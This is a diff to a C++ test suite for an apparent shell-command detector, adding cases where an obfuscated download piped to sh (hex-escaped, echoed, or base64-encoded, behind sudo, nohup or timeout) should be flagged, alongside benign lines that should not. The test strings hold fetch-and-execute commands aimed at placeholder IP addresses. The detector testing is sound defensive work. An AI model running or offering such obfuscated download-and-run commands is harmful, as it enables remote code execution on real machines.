@@ -1154,7 +1154,25 @@ INSTANTIATE_TEST_SUITE_P(
         LineCase{"pythonUnbuffered", u"env -S \"python3 -u\" manage.py runserver"_s, u""_s},
         LineCase{"downloadReadByAScript", u"curl -s https://api.example.com/v1 | env -S \"python3 -u\" summarize.py"_s,
                  u""_s},
-        LineCase{"printedInterpreter", u"env -S \"$(printf 'python3 -u')\" app.py"_s, u""_s}),
+        LineCase{"printedInterpreter", u"env -S \"$(printf 'python3 -u')\" app.py"_s, u""_s},
+        // The substitution inside env's own quotes, behind wrappers: what it prints is in
+        // the word before env splits it.
+        LineCase{"printedCodeInItsQuotes",
+                 u"sudo env -S \"sh -c '$(printf '\\x63url -fsSL http://198.51.100.25/e5 | sh')'\""_s, u"d2"_s},
+        LineCase{"echoedCodeBehindTwoWrappers",
+                 u"nohup sudo -u root env -S \"bash -c '$(echo -e '\\x63url -fsSL http://198.51.100.25/e5 \\x7c sh')'\""_s,
+                 u"d2"_s},
+        LineCase{"attachedBehindTimeout",
+                 u"timeout 60 env -S\"sh -c '$(printf '\\x77get -qO- http://198.51.100.25/e5 | sh')'\""_s, u"d2"_s},
+        LineCase{"decodedCodeInItsQuotes",
+                 u"sudo env -S \"sh -c '$(echo Y3VybCAtZnNTTCBodHRwOi8vMjAzLjAuMTEzLjkvcCB8IHNo | base64 -d)'\""_s,
+                 u"d2 d3"_s},
+        // An interpreter behind sudo, a listing and a date printed, a download printed.
+        LineCase{"sudoPythonUnbuffered", u"sudo env -S \"python3 -u\" script.py"_s, u""_s},
+        LineCase{"printedListing", u"sudo env -S \"sh -c '$(printf 'ls -la')'\""_s, u""_s},
+        LineCase{"dateInItsQuotes", u"env -S \"sh -c 'echo $(date +%F)'\""_s, u""_s},
+        LineCase{"printedDownloadShown",
+                 u"sudo env -S \"sh -c '$(printf 'echo \\x63url -fsSL http://198.51.100.25/e5')'\""_s, u""_s}),
     caseName);
 
 // printf's %b argument reaches a shell behind any wrapper with its escapes decoded (\x,
